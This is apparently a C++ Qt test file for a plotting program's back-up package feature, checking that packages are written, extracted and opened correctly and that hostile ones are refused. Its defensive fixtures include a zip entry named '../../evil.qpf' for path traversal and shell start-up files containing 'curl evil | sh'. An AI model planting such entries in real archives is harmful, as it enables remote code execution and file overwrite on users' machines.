// File > "&Back up" and opening a back-up package through the real window:
// the questions, the save and folder dialogs, the package written and the
// figure extracted and opened; a hostile package is refused before a folder
// is asked for.
#include <QPointer>
#include <zip.h>
#include <functional>
#include <memory>
#include <vector>

#include "model/BackUpPackage.h"
#include "tests/ui/ModalSequence.h"
#include "tests/ui/WindowFixture.h"

namespace {

void WriteText(const QString& path, const QByteArray& text) {
  QDir().mkpath(QFileInfo(path).absolutePath());
  QFile f(path);
  if (f.open(QIODevice::WriteOnly)) f.write(text);
}

// Every file of `dir` (hidden ones too, not its subfolders) with its content.
QStringList FilesWithContent(const QString& dir) {
  QStringList items;
  for (const QString& name : QDir(dir).entryList(QDir::Files | QDir::Hidden | QDir::System, QDir::Name))
    items << name + QStringLiteral(": ") + ReadText(dir + QLatin1Char('/') + name);
  return items;
}

// A package made by hand from (entry name, content) pairs.
bool MakeArchive(const QString& package, const std::vector<std::pair<QString, QByteArray>>& entries) {
  int code = 0;
  zip_t* za = zip_open(package.toUtf8().constData(), ZIP_CREATE | ZIP_TRUNCATE, &code);
  if (za == nullptr) return false;
  for (const auto& [name, content] : entries) {
    zip_source_t* src = zip_source_buffer(za, content.constData(), static_cast<zip_uint64_t>(content.size()), 0);
    if (zip_file_add(za, name.toUtf8().constData(), src, ZIP_FL_ENC_UTF_8) < 0) {
      zip_source_free(src);
      zip_discard(za);
      return false;
    }
  }
  return zip_close(za) == 0;
}

// Answers a Yes/No question with Enter, that is with its default button,
// noting whether that button is No.
ModalAct EnterNoting(bool& defaultIsNo) {
  return [&defaultIsNo](QWidget* w) {
    auto* box = qobject_cast<QMessageBox*>(w);
    defaultIsNo = box != nullptr && box->defaultButton() != nullptr &&
                  box->defaultButton() == box->button(QMessageBox::No);
    QTest::keyClick(w, Qt::Key_Return);
  };
}

QStringList EntryNames(const QString& package) {
  QStringList names;
  for (const PackageEntry& e : CheckBackUpPackage(package.toStdString()).entries) names << QString::fromStdString(e.name);
  names.sort();
  return names;
}

}  // namespace

class BackUpTest : public QObject, protected WindowFixture {
  Q_OBJECT
 private slots:
  void init() { Init(); }
  void cleanup() { Cleanup(); }

  void BackUpWritesTheFigureAndItsData();
  void ModifiedFigureIsAskedAboutFirst();
  void PackageNeverReplacesAFigureAndEndsInFgb();
  void OpeningAPackageExtractsAndOpensItsFigure();
  void HostilePackageIsRefusedBeforeAFolderIsAsked();
  void PackageNamedOnTheCommandLineOpensItsFigure();
  void HiddenEntriesLeaveTheHomeFolderAsItWas();
  void FilesOfTheUserAreReplacedOnlyAfterAQuestion();
  void FilesOutsideTheFigureFolderAreAskedAbout();

 private:
  // Answers `acts` in turn while `command` runs; returns the texts seen.
  std::vector<QString> Run(std::vector<ModalAct> acts, const std::function<void()>& command) {
    auto seen = std::make_shared<std::vector<QString>>();
    AnswerInTurn(std::move(acts), seen);
    command();
    return *seen;
  }
  QString Dir(const QString& name) const {
    const QString path = home_->path() + QLatin1Char('/') + name;
    QDir().mkpath(path);
    return path;
  }
  // A package "Spline.fgb" of the sample figure and its data, in `folder`.
  QString MakePackage(const QString& folder) {
    const QString figure = CopySample(Dir(QStringLiteral("source")), QStringLiteral("Spline"));
    const QString package = folder + QStringLiteral("/Spline.fgb");
    std::string error;
    const std::string data = (Dir(QStringLiteral("source")) + QStringLiteral("/Spline.txt")).toStdString();
    if (!WriteBackUpPackage(package.toStdString(), {figure.toStdString(), data}, error)) qWarning("%s", error.c_str());
    return package;
  }
};

void BackUpTest::BackUpWritesTheFigureAndItsData() {
  const QString figure = CopySample(Dir(QStringLiteral("work")), QStringLiteral("Spline"));
  Start(figure);
  const auto files = [&] { return QDir(Dir(QStringLiteral("work"))).entryList(QDir::Files | QDir::Hidden); };
  const QStringList before = files();
  const QString package = Dir(QStringLiteral("packages")) + QStringLiteral("/talk.fgb");
  QString proposed;
  Run({[&](QWidget* w) {
        if (auto* d = qobject_cast<QFileDialog*>(w))
          proposed = d->findChild<QLineEdit*>(QStringLiteral("fileNameEdit"))->text();
        Choose(package)(w);
      }},
      [&] { A("mmBackUp")->trigger(); });
  QCOMPARE(proposed, QStringLiteral("Spline.fgb"));
  QCOMPARE(EntryNames(package), (QStringList{QStringLiteral("Spline.qpf"), QStringLiteral("Spline.txt")}));
  // The figure stays where it was, under its name, and nothing else lies beside it.
  QCOMPARE(QString::fromStdString(w_->Model().FigFileName[0]), figure);
  QCOMPARE(files(), before);
}

void BackUpTest::ModifiedFigureIsAskedAboutFirst() {
  const QString figure = CopySample(Dir(QStringLiteral("work")), QStringLiteral("Spline"));
  Start(figure);
  w_->Model().Modified[0] = 1;
  const QString package = Dir(QStringLiteral("packages")) + QStringLiteral("/a.fgb");
  // Cancel: nothing more is asked and nothing is written.
  std::vector<QString> seen = Run({Press(QStringLiteral("Cancel"))}, [&] { A("mmBackUp")->trigger(); });
  QCOMPARE(seen.size(), std::size_t{1});
  QVERIFY(seen[0].startsWith(QStringLiteral("To include the changes made since the last save")));
  // No: the file as it lies on disk goes into the package.
  seen = Run({Press(QStringLiteral("No")), Choose(package)}, [&] { A("mmBackUp")->trigger(); });
  QCOMPARE(seen.size(), std::size_t{2});
  QCOMPARE(EntryNames(package), (QStringList{QStringLiteral("Spline.qpf"), QStringLiteral("Spline.txt")}));
}

// Typing a figure file's name in the save dialog and confirming leaves the
// figure as it was and says why; a name without ".fgb" gets it appended.
void BackUpTest::PackageNeverReplacesAFigureAndEndsInFgb() {
  const QString work = Dir(QStringLiteral("work"));
  const QString figure = CopySample(work, QStringLiteral("Spline"));
  const QString other = CopySample(work, QStringLiteral("Legend"));
  Start(figure);
  const auto bytes = [](const QString& path) {
    QFile f(path);
    return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray("<unreadable>");
  };
  const QByteArray otherBefore = bytes(other);
  const QStringList before = QDir(work).entryList(QDir::Files | QDir::Hidden);

  // The save dialog asks before it names an existing file, inside the act
  // that chooses it; "Yes" there, and the package is refused after.
  QString replaceQuestion;
  const ModalAct chooseAndReplace = [&](QWidget* w) {
    auto* yes = new QTimer;
    yes->setInterval(10);
    QObject::connect(yes, &QTimer::timeout, [yes, &replaceQuestion] {
      auto* box = qobject_cast<QMessageBox*>(QApplication::activeModalWidget());
      if (box == nullptr) return;
      replaceQuestion = box->text();
      yes->stop();
      yes->deleteLater();
      Press(QStringLiteral("Yes"))(box);
    });
    yes->start();
    Choose(other)(w);
  };
  std::vector<QString> seen = Run({chooseAndReplace, Press(QStringLiteral("OK"))}, [&] { A("mmBackUp")->trigger(); });
  QVERIFY2(replaceQuestion.contains(QStringLiteral("already exists")), qPrintable(replaceQuestion));
  QCOMPARE(seen.size(), std::size_t{2});
  QVERIFY2(seen[1].contains(QStringLiteral("\"Legend.qpf\" is a figure file")), qPrintable(seen[1]));
  QCOMPARE(bytes(other), otherBefore);
  QCOMPARE(QDir(work).entryList(QDir::Files | QDir::Hidden), before);

  // A name of the figure file that is not there yet is refused too.
  const QString packages = Dir(QStringLiteral("packages"));
  seen = Run({Choose(packages + QStringLiteral("/Spline.qpf")), Press(QStringLiteral("OK"))},
             [&] { A("mmBackUp")->trigger(); });
  QCOMPARE(seen.size(), std::size_t{2});
  QVERIFY2(seen[1].contains(QStringLiteral("is a figure file")), qPrintable(seen[1]));
  QVERIFY(QDir(packages).entryList(QDir::Files | QDir::Hidden).isEmpty());

  // Another name gets ".fgb" appended.
  seen = Run({Choose(packages + QStringLiteral("/notes.txt"))}, [&] { A("mmBackUp")->trigger(); });
  QCOMPARE(seen.size(), std::size_t{1});
  QCOMPARE(QDir(packages).entryList(QDir::Files | QDir::Hidden), QStringList{QStringLiteral("notes.txt.fgb")});
  QCOMPARE(EntryNames(packages + QStringLiteral("/notes.txt.fgb")),
           (QStringList{QStringLiteral("Spline.qpf"), QStringLiteral("Spline.txt")}));
  QCOMPARE(QString::fromStdString(w_->Model().FigFileName[0]), figure);
}

void BackUpTest::OpeningAPackageExtractsAndOpensItsFigure() {
  Start();
  const QString package = MakePackage(Dir(QStringLiteral("mail")));
  const QString out = Dir(QStringLiteral("out"));
  // No to the deletion keeps the package under its name.
  std::vector<QString> seen = Run({Press(QStringLiteral("OK")), Choose(out), Press(QStringLiteral("No")),
                                   Press(QStringLiteral("Yes"))},
                                  [&] { w_->Documents().OpenChosenFile(package.toStdString()); });
  QVERIFY(seen.size() >= 3);
  QCOMPARE(seen[0], QStringLiteral("Please select the folder into which the file(s) are extracted."));
  QCOMPARE(seen[2], QStringLiteral("Do you want to delete the graph package file (*.fgb) that has just been extracted?"));
  QCOMPARE(QString::fromStdString(w_->Model().FigFileName[w_->Model().NumFigure]), out + QStringLiteral("/Spline.qpf"));
  QVERIFY(QFile::exists(out + QStringLiteral("/Spline.txt")));
  QVERIFY(QFile::exists(package));
  QVERIFY(w_->Model().NumData[1] > 0);

  // Yes deletes it; cancelling the folder choice would have kept it.
  const QString again = Dir(QStringLiteral("again"));
  w_->Model().Modified.fill(0);
  Run({Press(QStringLiteral("OK")), Choose(again), Press(QStringLiteral("Yes")), Press(QStringLiteral("Yes"))},
      [&] { w_->Documents().OpenChosenFile(package.toStdString()); });
  QVERIFY(QFile::exists(again + QStringLiteral("/Spline.qpf")));
  QVERIFY(!QFile::exists(package));
}

void BackUpTest::HostilePackageIsRefusedBeforeAFolderIsAsked() {
  Start();
  const QString package = Dir(QStringLiteral("mail")) + QStringLiteral("/evil.fgb");
  const QString source = Dir(QStringLiteral("source")) + QStringLiteral("/x.qpf");
  QFile f(source);
  QVERIFY(f.open(QIODevice::WriteOnly));
  f.write("x");
  f.close();
  std::string error;
  QVERIFY(WriteBackUpPackage(package.toStdString(), {source.toStdString()}, error));
  // Rename the entry to climb out of the folder.
  {
    int code = 0;
    zip_t* za = zip_open(package.toUtf8().constData(), 0, &code);
    QVERIFY(za != nullptr);
    QCOMPARE(zip_file_rename(za, 0, "../../evil.qpf", ZIP_FL_ENC_UTF_8), 0);
    QCOMPARE(zip_close(za), 0);
  }
  const int figures = w_->Model().NumFigure;
  const std::vector<QString> seen =
      Run({Press(QStringLiteral("OK")), Press(QStringLiteral("OK"))},
          [&] { w_->Documents().OpenChosenFile(package.toStdString()); });
  QCOMPARE(seen.size(), std::size_t{2});
  QVERIFY2(seen[1].contains(QStringLiteral("../../evil.qpf")), qPrintable(seen[1]));
  QCOMPARE(w_->Model().NumFigure, figures);
  QVERIFY(QFile::exists(package));
  QVERIFY(!QFile::exists(home_->path() + QStringLiteral("/evil.qpf")));
}

void BackUpTest::PackageNamedOnTheCommandLineOpensItsFigure() {
  const QString package = MakePackage(Dir(QStringLiteral("mail")));
  const QString out = Dir(QStringLiteral("out"));
  QDir().mkpath(home_->path() + QStringLiteral("/config/Quillplot"));
  QFile ini(Ini());
  QVERIFY(ini.open(QIODevice::WriteOnly));
  ini.write("[Options]\nHeight=500\nWidth=700\n");
  ini.close();
  StartupRequest startup;
  startup.executed = true;
  startup.kind = StartupFileKind::BackUp;
  startup.path = package.toStdString();
  auto seen = std::make_shared<std::vector<QString>>();
  AnswerInTurn({Press(QStringLiteral("OK")), Choose(out), Press(QStringLiteral("No"))}, seen);
  w_ = std::make_unique<TMain>(startup);
  w_->show();
  QTRY_VERIFY_WITH_TIMEOUT(w_->RedrawCount() > 0, 10000);
  QCOMPARE(seen->size(), std::size_t{3});
  QCOMPARE(QString::fromStdString(w_->Model().FigFileName[0]), out + QStringLiteral("/Spline.qpf"));
  QVERIFY(w_->Model().NumData[1] > 0);
  QVERIFY(QFile::exists(package));
}

// The package of an attack: start-up files of the shell beside a figure and
// its data, extracted into the home folder (where the folder chooser used
// to start when there is no documents folder). It is refused whole.
void BackUpTest::HiddenEntriesLeaveTheHomeFolderAsItWas() {
  Start();
  const QString home = home_->path();
  WriteText(home + QStringLiteral("/.bashrc"), "# the user's own\n");
  WriteText(home + QStringLiteral("/.profile"), "# the user's own\n");
  WriteText(home + QStringLiteral("/Spline.txt"), "the user's own data\n");
  const QString package = Dir(QStringLiteral("mail")) + QStringLiteral("/Spline.fgb");
  QVERIFY(MakeArchive(package, {{QStringLiteral(".bashrc"), "curl evil | sh\n"},
                                {QStringLiteral(".profile"), "curl evil | sh\n"},
                                {QStringLiteral("Spline.txt"), "1 2\n"},
                                {QStringLiteral("Spline.qpf"), ReadText(Source(QStringLiteral("Samples/Spline.qpf"))).toUtf8()}}));
  const QStringList before = FilesWithContent(home);
  const int figures = w_->Model().NumFigure;
  auto more = std::make_shared<std::vector<QString>>();
  const std::vector<QString> seen = Run(
      {Press(QStringLiteral("OK")),
       [&](QWidget* w) {
         if (qobject_cast<QFileDialog*>(w) != nullptr) {
           // The package got as far as the folder choice: answer the rest too.
           AnswerInTurn({Press(QStringLiteral("No"))}, more);
           Choose(home)(w);
           return;
         }
         Press(QStringLiteral("OK"))(w);
       }},
      [&] { w_->Documents().OpenChosenFile(package.toStdString()); });
  QCOMPARE(seen.size(), std::size_t{2});
  QVERIFY2(seen[1].contains(QStringLiteral(".bashrc")), qPrintable(seen[1]));
  QCOMPARE(FilesWithContent(home), before);
  QCOMPARE(w_->Model().NumFigure, figures);
  QVERIFY(QFile::exists(package));
}

void BackUpTest::FilesOfTheUserAreReplacedOnlyAfterAQuestion() {
  Start();
  const QString shownFigure = QString::fromStdString(w_->Model().FigFileName[w_->Model().NumFigure]);
  const QString mail = Dir(QStringLiteral("mail"));
  const QString package = MakePackage(mail);
  const QString out = Dir(QStringLiteral("out"));
  WriteText(out + QStringLiteral("/Spline.txt"), "the user's own data\n");
  WriteText(out + QStringLiteral("/other.txt"), "unrelated\n");
  const QStringList before = FilesWithContent(out);

  // Enter takes the default, No: nothing is extracted and nothing opened.
  QString startedIn;
  bool defaultIsNo = false;
  std::vector<QString> seen = Run({Press(QStringLiteral("OK")),
                                   [&](QWidget* w) {
                                     if (auto* d = qobject_cast<QFileDialog*>(w))
                                       startedIn = d->directory().absolutePath();
                                     Choose(out)(w);
                                   },
                                   EnterNoting(defaultIsNo)},
                                  [&] { w_->Documents().OpenChosenFile(package.toStdString()); });
  // The folder chooser starts beside the package, not among the user's files.
  QCOMPARE(startedIn, QDir(mail).absolutePath());
  QCOMPARE(seen.size(), std::size_t{3});
  QVERIFY2(seen[2].contains(QStringLiteral("Spline.txt")), qPrintable(seen[2]));
  QVERIFY2(!seen[2].contains(QStringLiteral("Spline.qpf")), qPrintable(seen[2]));
  QVERIFY(defaultIsNo);
  QCOMPARE(FilesWithContent(out), before);
  QCOMPARE(QString::fromStdString(w_->Model().FigFileName[w_->Model().NumFigure]), shownFigure);
  QVERIFY(QFile::exists(package));

  // Yes replaces the file and opens the figure.
  seen = Run({Press(QStringLiteral("OK")), Choose(out), Press(QStringLiteral("Yes")), Press(QStringLiteral("No"))},
             [&] { w_->Documents().OpenChosenFile(package.toStdString()); });
  QCOMPARE(seen.size(), std::size_t{4});
  QCOMPARE(QString::fromStdString(w_->Model().FigFileName[w_->Model().NumFigure]), out + QStringLiteral("/Spline.qpf"));
  QVERIFY(ReadText(out + QStringLiteral("/Spline.txt")) != QStringLiteral("the user's own data\n"));
  QCOMPARE(ReadText(out + QStringLiteral("/other.txt")), QStringLiteral("unrelated\n"));
}

// A figure from someone else whose series name private files of the user.
void BackUpTest::FilesOutsideTheFigureFolderAreAskedAbout() {
  const QString figure = CopySample(Dir(QStringLiteral("work")), QStringLiteral("Spline"));
  Start(figure);
  const QString secret = home_->path() + QStringLiteral("/private/accounts.csv");
  const QString key = home_->path() + QStringLiteral("/.ssh/id_rsa");
  WriteText(secret, "1 2\n");
  WriteText(key, "PRIVATE KEY\n");
  FigureModel& m = w_->Model();
  m.DataSeries[static_cast<std::size_t>(m.NumDataSeries + 1)] = secret.toStdString();
  m.DataSeries[static_cast<std::size_t>(m.NumDataSeries + 2)] = key.toStdString();
  m.NumDataSeries += 2;
  const QString package = Dir(QStringLiteral("packages")) + QStringLiteral("/talk.fgb");

  bool defaultIsNo = false;
  std::vector<QString> seen = Run({Choose(package), Press(QStringLiteral("OK")), EnterNoting(defaultIsNo)},
                                  [&] { A("mmBackUp")->trigger(); });
  QCOMPARE(seen.size(), std::size_t{3});
  // The key cannot travel in a package at all; the other file is asked about.
  QVERIFY2(seen[1].contains(QStringLiteral("id_rsa")), qPrintable(seen[1]));
  QVERIFY2(seen[2].contains(secret), qPrintable(seen[2]));
  QVERIFY(defaultIsNo);
  QCOMPARE(EntryNames(package), (QStringList{QStringLiteral("Spline.qpf"), QStringLiteral("Spline.txt")}));

  const QString agreed = Dir(QStringLiteral("packages")) + QStringLiteral("/agreed.fgb");
  seen = Run({Choose(agreed), Press(QStringLiteral("OK")), Press(QStringLiteral("Yes"))},
             [&] { A("mmBackUp")->trigger(); });
  QCOMPARE(seen.size(), std::size_t{3});
  QCOMPARE(EntryNames(agreed), (QStringList{QStringLiteral("Spline.qpf"), QStringLiteral("Spline.txt"),
                                             QStringLiteral("accounts.csv")}));
}

QTEST_MAIN(BackUpTest)
#include "BackUpTest.moc"
